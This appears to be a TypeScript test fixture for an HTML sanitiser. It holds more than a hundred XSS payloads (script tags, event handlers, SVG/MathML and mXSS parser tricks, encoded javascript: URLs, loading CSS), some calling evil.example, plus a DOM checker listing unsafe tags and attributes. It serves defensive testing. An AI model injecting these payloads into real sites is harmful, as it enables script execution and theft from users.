// Hostile markup for the sanitiser tests (unit and browser), and a checker that looks at
// the DOM a browser builds from the sanitised result. Every payload that would run code
// calls alert(1) or writes window.__xss, so a browser test can also tell whether any ran.

const TAB = '\t'
const LF = '\n'
const CR = '\r'

/** Markup an attacker might send as rich text or type into a chat, one entry a case. */
export const XSS_PAYLOADS: string[] = [
  // scripts, in and out of shape
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/xss.js></SCRIPT>',
  '<script/src="data:,alert(1)"></script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<<script>alert(1);//<</script>',
  '<script>alert(1)</script',
  '"><script>alert(1)</script>',
  '</div><script>alert(1)</script>',
  '<script type="module">window.__xss=1</script>',
  // event handlers
  '<img src=x onerror=alert(1)>',
  '<IMG SRC=x OnErRoR=alert(1)>',
  '<img src=x onerror="&#x61;lert(1)">',
  '<img """><script>alert(1)</script>">',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<img/src=x/onerror=alert(1)>',
  `<img src=x${TAB}onerror${TAB}=alert(1)>`,
  `<img src=x${LF}onerror=alert(1)>`,
  '<img src="https://ok.example/a.png" onload="alert(1)">',
  '<img src=x onerror=alert(1)//',
  '<body onload=alert(1)>',
  "<div/onmouseover='alert(1)'>x</div>",
  '<p onclick=alert(1) onmouseover=alert(1) onpointerdown=alert(1)>x</p>',
  '<div onfocus=alert(1) tabindex=0 autofocus>x</div>',
  '<details open ontoggle=alert(1)>x</details>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<a href="https://ok.example/" onclick="alert(1)">ok</a>',
  '<frameset onload=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<audio src=x onerror=alert(1)>',
  '<image src=x onerror=alert(1)>',
  '<img src="x` onerror=alert(1)`">',
  // SVG
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  '<svg><a href="javascript:alert(1)"><circle r="40"/></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text y="20">x</text></a></svg>',
  "<svg><use href=\"data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='alert(1)'/></svg>#x\"/></svg>",
  '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
  '<svg><style>@import url(//evil.example/a.css)</style></svg>',
  '<svg><image href="javascript:alert(1)"/></svg>',
  '<svg><feImage xlink:href="https://evil.example/a.png"/></svg>',
  '<svg><p><style><img src=x onerror=alert(1)></style></p></svg>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  // MathML and namespace confusion
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math><mi xlink:href="javascript:alert(1)">x</mi></math>',
  '<math href="javascript:alert(1)">CLICK</math>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></math>',
  // raw-text and parser-switching elements (mXSS)
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<noembed><img title="</noembed><img src=x onerror=alert(1)>">',
  '<noframes><img title="</noframes><img src=x onerror=alert(1)>">',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<template><img src=x onerror=alert(1)></template>',
  '<textarea><img title="</textarea><img src=x onerror=alert(1)>">',
  '<title><img title="</title><img src=x onerror=alert(1)>">',
  '<style><img title="</style><img src=x onerror=alert(1)>">',
  '<div><style><!--</style><img src=x onerror=alert(1)>--></style></div>',
  '<!--<img src=x onerror=alert(1)>-->',
  '<!--><img src=x onerror=alert(1)>-->',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<?xml version="1.0"?><img src=x onerror=alert(1)>',
  '<div title="&lt;img src=x onerror=alert(1)&gt;">x</div>',
  '<a href="https://ok.example/">\u2028<img src=x onerror=alert(1)></a>',
  // frames, objects, forms
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>',
  '<object type="text/x-scriptlet" data="https://evil.example/x.sct"></object>',
  '<embed src="javascript:alert(1)">',
  '<applet code="x"></applet>',
  '<portal src="https://evil.example/"></portal>',
  '<form action="javascript:alert(1)"><input type=submit></form>',
  '<form><button formaction="javascript:alert(1)">x</button></form>',
  '<button onclick=alert(1)>x</button>',
  '<input autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=alert(1)></select>',
  '<textarea autofocus onfocus=alert(1)></textarea>',
  '<keygen autofocus onfocus=alert(1)>',
  '<isindex action="javascript:alert(1)" type=image>',
  '<label for=x>x</label><input id=x onfocus=alert(1) autofocus>',
  '<div id="x"><form name="getElementById"></form><img name="body"></div>',
  // page-level tags
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="javascript:alert(1)//">',
  '<base href="https://evil.example/">',
  '<link rel=stylesheet href="https://evil.example/a.css">',
  '<link rel=import href="https://evil.example/x.html">',
  // styles that load
  "<style>@import 'https://evil.example/a.css';</style>",
  '<style>body{background:url("javascript:alert(1)")}</style>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<div style="background-image: url(\'https://evil.example/track.png\')">x</div>',
  '<div style="width: expression(alert(1))">x</div>',
  '<div style="behavior: url(x.htc)">x</div>',
  '<div style="-moz-binding: url(https://evil.example/x.xml#x)">x</div>',
  '<div style="background:u\\72l(https://evil.example/a.png)">x</div>',
  '<div style="background:ur/**/l(https://evil.example/a.png)">x</div>',
  '<div style="background-image:image-set(\'https://evil.example/a.png\' 1x)">x</div>',
  '<div style="background:&#117;rl(https://evil.example/a.png)">x</div>',
  '<a href="https://ok.example/" style="position:fixed;background:url(https://evil.example/a.png)">x</a>',
  // javascript: in all its spellings
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href=" javascript:alert(1)">x</a>',
  `<a href="${TAB}javascript:alert(1)">x</a>`,
  `<a href="java${TAB}script:alert(1)">x</a>`,
  `<a href="java${LF}script:alert(1)">x</a>`,
  `<a href="java${CR}script:alert(1)">x</a>`,
  '<a href="java&#9;script:alert(1)">x</a>',
  '<a href="java&#x09;script:alert(1)">x</a>',
  '<a href="java&#10;script:alert(1)">x</a>',
  '<a href="jav&#x0D;ascript:alert(1)">x</a>',
  '<a href="java&Tab;script:alert(1)">x</a>',
  '<a href="java&NewLine;script:alert(1)">x</a>',
  '<a href="javascript&colon;alert(1)">x</a>',
  '<a href="javas&#99;ript:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">x</a>',
  '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(1)">x</a>',
  '<a href="\u0001javascript:alert(1)">x</a>',
  '<a href="  &#14;  javascript:alert(1)">x</a>',
  '<a href="javascript://%0aalert(1)">x</a>',
  '<a href=javascript:alert(1)>x</a>',
  "<a href='javascript:alert(1)'>x</a>",
  '<a href="javascript:alert(1)" xlink:href="javascript:alert(1)">x</a>',
  '<a href="&#x20;javascript:alert(1)">x</a>',
  // other schemes
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="VBScript:msgbox(1)">x</a>',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="DaTa:text/html,<script>alert(1)</script>">x</a>',
  '<a href="file:///etc/passwd">x</a>',
  '<a href="blob:https://ok.example/1">x</a>',
  '<a href="/#/pages/user/home">x</a>',
  '<a href="//evil.example/">x</a>',
  '<a href="https://ok.example/" target="_top" ping="https://evil.example/">x</a>',
  // pictures
  '<img src="javascript:alert(1)">',
  '<img src=" jav&#x09;ascript:alert(1)">',
  '<img src="vbscript:msgbox(1)">',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<img src="data:image/png;base64,iVBORw0KGgo=">',
  '<img src="https://ok.example/a.png" srcset="javascript:alert(1) 1x, https://evil.example/b.png 2x">',
  '<img src=x lowsrc="javascript:alert(1)" dynsrc="javascript:alert(1)">',
  '<picture><source srcset="javascript:alert(1)"><img src=x></picture>',
  '<video poster=javascript:alert(1)></video>',
  '<table background="javascript:alert(1)"><tr><td background="javascript:alert(1)">x</td></tr></table>',
]

/**
 * What is unsafe in a DOM built from sanitised markup: elements that run, load, frame or
 * submit, any event handler, any address that is not a web address (a picture may also
 * be one of the app's own paths), a style that can load. Empty when all is safe.
 * Written as one self-contained function so that a browser test can run it in the page.
 */
export function unsafeParts(root: ParentNode): string[] {
  const XHTML = 'http://www.w3.org/1999/xhtml'
  const BAD_TAGS = new Set(
    (
      'script style iframe frame frameset object embed applet form input button textarea select option keygen isindex ' +
      'svg math meta base link template noscript noembed noframes xmp portal video audio source track picture image'
    ).split(' '),
  )
  const BAD_ATTRS = new Set('formaction action xlink:href srcset background poster data codebase dynsrc lowsrc ping http-equiv srcdoc is'.split(' '))
  const isWeb = (value: string, base?: string) => {
    try {
      return /^https?:$/.test(new URL(value, base).protocol)
    } catch {
      return false
    }
  }
  const found: string[] = []
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.localName
    if (el.namespaceURI !== XHTML) found.push(`foreign element <${tag}>`)
    if (BAD_TAGS.has(tag)) found.push(`element <${tag}>`)
    for (const { name, value } of Array.from(el.attributes)) {
      const n = name.toLowerCase()
      if (n.startsWith('on')) found.push(`handler ${n} on <${tag}>`)
      else if (BAD_ATTRS.has(n)) found.push(`attribute ${n} on <${tag}>`)
      else if (n === 'href' && !(tag === 'a' && isWeb(value))) found.push(`address ${JSON.stringify(value)} on <${tag}>`)
      else if (n === 'src' && !(tag === 'img' && isWeb(value, 'https://app.invalid/'))) found.push(`picture ${JSON.stringify(value)} on <${tag}>`)
      else if (n === 'style' && /url|image|expression|import|binding|behavior|\\/i.test(value)) found.push(`style ${JSON.stringify(value)} on <${tag}>`)
    }
  }
  return found
}
